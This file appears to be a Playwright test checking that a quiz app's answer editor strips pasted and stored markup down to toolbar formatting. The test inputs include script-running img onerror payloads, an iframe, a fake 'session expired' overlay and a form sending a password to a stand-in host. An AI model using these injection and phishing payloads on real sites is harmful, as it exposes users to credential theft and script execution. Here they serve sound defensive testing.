/*
 * Pastes unwanted markup into a quiz answer, then plants more in the stored attempt, and checks
 * that only the toolbar's formatting is left. Two places are read: the editor's live content
 * through held, and the saved record in localStorage through storedAnswer. The order matters:
 * formatted text is typed first to show that it survives the paste, and the record is changed last
 * because that replaces the answer.
 */
import { demo, expect, test } from '../support/fixtures';
import { settled } from '../support/screens';

test.use({ signedInAs: demo.student });

// The content policy is the second wall: the editor itself must keep nothing that loads or acts.
test.use({ bypassCSP: true });

/**
 * Each part tries something else: a frame, a form asking for a password, an overlay across the
 * screen and a picture with an error handler. The first paragraph is ordinary text that has to
 * arrive.
 */
const pasted =
  '<p>I went to <b>Murree</b>.</p><iframe src="/student/student-profile"></iframe>' +
  '<form action="https://elsewhere.test/collect"><input type="password" name="password"><button>Confirm</button></form>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background: #c00">Your session has expired</div>' +
  '<img src="data:image/png;base64,iVBORw0KGgo=" onerror="window.demoPastedRan=true">';

test('an answer keeps only what the editor’s toolbar writes, pasted or stored', async ({ page }) => {
  await page.goto('/student/view-quiz/2');
  await settled(page);
  await page.getByRole('button', { name: 'Start Quiz' }).click();
  // Three steps lead from index 0 to index 3, the entry of answers that is read and replaced
  // below.
  for (let step = 0; step < 3; step++) await page.getByRole('button', { name: 'Next question' }).click();
  const editor = page.getByRole('textbox', { name: 'Answer' });
  await editor.click();
  // What the toolbar writes stays.
  await page.getByRole('button', { name: 'Bold' }).click();
  await page.keyboard.type('Answer');
  await page.getByRole('button', { name: 'Superscript' }).click();
  await page.keyboard.type('2');
  // A paste event sent by a script inserts nothing by itself, so what appears was put there by the
  // editor's own handling.
  await editor.evaluate((element, html) => {
    const data = new DataTransfer();
    data.setData('text/html', html);
    data.setData('text/plain', 'I went to Murree.');
    element.dispatchEvent(new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true }));
  }, pasted);
  await expect(page.getByText('Pictures cannot be pasted into an answer.')).toBeVisible();
  await expect(editor).toContainText('I went to Murree.');
  const held = () =>
    editor.evaluate((element) => ({
      loading: element.querySelectorAll('iframe, form, input, button, img, [href], [src]').length,
      styledOrPlaced: [...element.querySelectorAll('[style]')].filter((node) => !/^text-align: \w+;$/.test(node.getAttribute('style')!))
        .length,
      fixed: [...element.querySelectorAll('*')].filter((node) => getComputedStyle(node).position === 'fixed').length,
    }));
  // A style such as "text-align: center;" is not counted; one with another property or a second
  // declaration is.
  expect(await held()).toEqual({ loading: 0, styledOrPlaced: 0, fixed: 0 });
  const storedAnswer = () =>
    page.evaluate(() => {
      // Only the start of the key is known here, with the quiz's number 2 in it. An attempt must
      // be stored already, or the lookup fails.
      const key = Object.keys(localStorage).find((name) => name.startsWith('quiz_response_2_'))!;
      return (JSON.parse(localStorage.getItem(key)!) as { answers: unknown[] }).answers[3] as string;
    });
  const answer = await storedAnswer();
  // Bold was still on when the superscript was switched on, so the sup element comes inside the b.
  expect(answer).toMatch(/^<b>Answer.*<sup>2<\/sup>/);
  expect(answer).toContain('Murree');
  expect(answer).not.toMatch(/<(iframe|form|input|button|img)\b|style="(?!text-align)|onerror/i);

  // An attempt stored with markup the toolbar never writes opens without it. The record is changed
  // as the page starts again, so that no write of the running page comes after the change, and as
  // the newest copy, so that it is the one the page opens.
  await page.addInitScript(() => {
    // Runs on each later load ahead of the page's own scripts, so the app reads the changed
    // record.
    const key = Object.keys(localStorage).find((name) => name.startsWith('quiz_response_2_'));
    if (!key) return;
    const record = JSON.parse(localStorage.getItem(key)!) as { answers: unknown[]; updated_at: number };
    record.answers[3] =
      '<p>Kept</p><iframe src="/student/student-profile"></iframe><img src="/missing.png" onerror="window.demoStoredRan=true">';
    record.updated_at = Date.now();
    localStorage.setItem(key, JSON.stringify(record));
  });
  await page.reload();
  await settled(page);
  // No question is stepped through after the reload, so the attempt has to reopen at the fourth
  // one for this text to show.
  await expect(editor).toContainText('Kept');
  // The exact comparison shows that the frame and the picture are gone altogether, not merely
  // emptied.
  expect(await editor.evaluate((element) => element.innerHTML)).toBe('<p>Kept</p>');
  expect(await page.evaluate(() => ['demoPastedRan', 'demoStoredRan'].filter((name) => name in window))).toEqual([]);
});
